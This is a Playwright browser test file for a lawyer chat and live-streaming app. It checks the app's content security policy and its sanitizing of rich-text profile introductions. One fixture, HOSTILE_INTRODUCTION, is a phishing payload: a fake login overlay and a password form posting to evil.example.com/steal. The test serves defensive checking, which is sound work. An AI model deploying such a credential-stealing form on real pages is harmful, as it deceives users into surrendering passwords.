import { afterAll, describe, expect, test } from 'vitest';
import type { Page } from 'playwright-core';
import {
  baseUrl,
  checkScreen,
  closeBrowser,
  control,
  expectNoPolicyViolations,
  phone,
  policyViolations,
} from './harness';
import {
  CHAT_ROUTE,
  goLiveFromStartTab,
  lawyerId,
  openSettingsList,
  pngFile,
  quiet,
  readyToGoLive,
  sendChatFile,
  servicesOf,
  setIntroduction,
  shown,
  signInThroughPage,
  until,
} from './app';

afterAll(closeBrowser);

const MOBILE = '13300133016';
const SEEDED_MOBILE = '13800138000';
const CLIENT = '200001';
const HOME = 'section[data-route="pages/homePage/index"]';

// What one introduction did: hid the tab bar on every page and drew a password form over the page. (Event handlers
// are left to the component tests: Chromium reports a handler the sanitizer's inert parse meets, though none runs.)
const HOSTILE_INTRODUCTION =
  '<style>.lvx-tabbar{display:none}</style><link rel="stylesheet" href="/static/x.css">' +
  '<form action="https://evil.example.com/steal" method="post"><input name="mobile"><input type="password" name="pw">' +
  '<button type="submit">登录</button></form>' +
  '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">请重新登录</div>' +
  '<p style="color: #FF4B18">执业十五年，专注婚姻家事。</p>';

/** Nothing the introduction drew leaves the text's flow, and no form control or style sheet came through. */
function introductionContained(page: Page) {
  return page.evaluate((home) => {
    const boxes = [...document.querySelectorAll(`${home} .home__intro-text, ${home} .home__intro-measure`)];
    const inside = boxes.flatMap((b) => [...b.querySelectorAll('*')]);
    return {
      boxes: boxes.length,
      lifted: inside.filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).length,
      controls: inside.filter((el) => el.matches('form, input, button, textarea, select, style, link')).length,
      colour: boxes[0]?.querySelector('p') ? getComputedStyle(boxes[0].querySelector('p')!).color : '',
    };
  }, HOME);
}

describe('content security policy', () => {
  test('the built app carries the policy, and the policy refuses inline script', async () => {
    const { context, page } = await phone('/');
    await shown(page, 'pages/login/index');
    const policy = await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
    // no eval: the gift animations are decoded without generated code
    expect(policy).toContain("script-src 'self';");
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    // the stand-in adds what a meta element can't carry
    const answer = await page.request.get(`${baseUrl}/`);
    expect(answer.headers()['content-security-policy']).toBe("frame-ancestors 'none'");

    // an inline script is refused, and the refusal reaches the listener every browser test keeps
    const ran = await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__lvxRan = 1';
      document.head.append(script);
      return (window as { __lvxRan?: number }).__lvxRan ?? 0;
    });
    expect(ran).toBe(0);
    const refused = await until(async () => (await policyViolations(page)).at(0), 'the refusal to be reported');
    expect(refused.directive).toBe('script-src-elem');
    await context.close();
  });

  test('every subsystem’s main road runs within the policy', async () => {
    const { context, page } = await phone('/');
    // a gift animation that can't be decoded is skipped with a warning, not an error
    const animationFailures: string[] = [];
    page.on('console', (m) => {
      if (/^animation (load failed|player unavailable)/.test(m.text())) animationFailures.push(m.text());
    });
    await signInThroughPage(page, MOBILE);
    const id = await lawyerId(MOBILE);
    await until(async () => (await servicesOf(id)).chat, 'the chat log-in');

    // Home: the introduction is backend rich text; it can't restyle the app or pose as it.
    await setIntroduction(page, id, HOSTILE_INTRODUCTION);
    await page.reload();
    await shown(page, 'pages/homePage/index');
    await page.locator(`${HOME} .home__intro-text p`).waitFor();
    expect(await introductionContained(page)).toEqual({
      boxes: 2,
      lifted: 0,
      controls: 0,
      colour: 'rgb(255, 75, 24)',
    });
    await page.locator('.lvx-tabbar').waitFor({ state: 'visible' });
    await quiet(page);
    await checkScreen(page, 'policy-home-hostile-introduction');

    // Messages and a chat, with a picture sent through the vendor.
    await control('/chat/send', { from: CLIENT, to: id, text: '律师您好，合同的事想请教。' });
    await page.click('[data-tab="2"]');
    await shown(page, 'pages/msg/index');
    await page.locator('.kit-conv-row', { hasText: '合同的事想请教' }).click();
    await shown(page, CHAT_ROUTE);
    await sendChatFile(page, '图片', pngFile('合同.png', 40, 160, 120));
    await page.waitForFunction(
      (route) =>
        [...document.querySelectorAll<HTMLImageElement>(`section[data-route="${route}"] .message-bubble img`)].some(
          (img) => img.complete && img.naturalWidth > 0,
        ),
      CHAT_ROUTE,
    );
    await quiet(page);
    await checkScreen(page, 'policy-chat');
    await page.goBack();
    await shown(page, 'pages/msg/index');

    // Workbench: a tool page in its frame hands over a file; the orders; the agreement and about pages.
    await page.click('.lvx-tabbar [data-tab="3"]');
    await shown(page, 'pages/my/index');
    await page.click('[data-testid="tool-9001"]');
    await shown(page, 'pages/my/tools-app');
    const tool = page.frameLocator('[data-testid="tool-view"]');
    await tool.locator('text=下载文书').waitFor();
    await Promise.all([page.waitForEvent('download'), tool.locator('#download').click()]);
    await quiet(page);
    await checkScreen(page, 'policy-tool-page');
    await page.goBack();
    await shown(page, 'pages/my/index');

    await control('/orders', { lawyerId: id, count: 2 });
    await page.click('[data-testid="menu-我的订单"]');
    await shown(page, 'pages/order/index');
    await page.locator('[data-testid="order-item"]').first().waitFor();
    await quiet(page);
    await checkScreen(page, 'policy-orders');
    await page.goBack();
    await shown(page, 'pages/my/index');

    await openSettingsList(page);
    await page.click('section[data-route="pages/mySet/setList"] [data-entry="用户协议"]');
    await shown(page, 'pages/Protocol/webview');
    await page.frameLocator('[data-testid="webview"]').locator('text=用户协议').first().waitFor();
    await quiet(page);
    await checkScreen(page, 'policy-agreement');
    await page.goBack();
    await shown(page, 'pages/mySet/setList');
    await page.click('section[data-route="pages/mySet/setList"] [data-entry="关于我们"]');
    await shown(page, 'pages/Protocol/index');
    await page.locator('[data-testid="protocol-content"] p').waitFor();
    await quiet(page);
    await checkScreen(page, 'policy-about');

    // Live: the start page opens a room, and a gift plays its animation.
    await readyToGoLive(id);
    await page.goto(`${baseUrl}/`);
    await shown(page, 'pages/homePage/index');
    const room = await goLiveFromStartTab(page, id);
    const live = page.locator('section[data-route="pages/liveRoom/index"]');
    // the room hears its group once it has joined it: a gift sent before that is not shown
    const giftLine = live.locator('[data-type="SEND_GIFT"]');
    await until(async () => {
      await control('/room/gift', { roomId: room.roomId, giftId: 'rose' });
      return giftLine
        .first()
        .waitFor({ timeout: 2000 })
        .then(() => true)
        .catch(() => false);
    }, 'a gift in the room');
    // the animation player loads with the first gift and plays it
    await page.waitForFunction(() =>
      performance.getEntriesByType('resource').some((r) => /\/assets\/svga[^/]*\.js$/.test(r.name)),
    );
    await live.locator('[data-testid="gift"]').waitFor({ state: 'hidden', timeout: 20000 });
    await quiet(page);
    await checkScreen(page, 'policy-live-room');

    expect(animationFailures).toEqual([]);
    await expectNoPolicyViolations(page);
    await context.close();
  });

  test('a note opens with its pictures within the policy', async () => {
    // the seeded lawyer has notes; this test changes nothing of theirs
    const { context, page } = await phone('/');
    await signInThroughPage(page, SEEDED_MOBILE);
    await page.locator(`${HOME} [data-note-id]`).first().click();
    await page.waitForSelector('section[data-route^="note/detail_"]', { state: 'visible' });
    await page.waitForFunction(() =>
      [...document.querySelectorAll<HTMLImageElement>('section[data-route^="note/detail_"] img')].some(
        (img) => img.complete && img.naturalWidth > 0,
      ),
    );
    await quiet(page);
    await checkScreen(page, 'policy-note');
    await expectNoPolicyViolations(page);
    await context.close();
  });
});
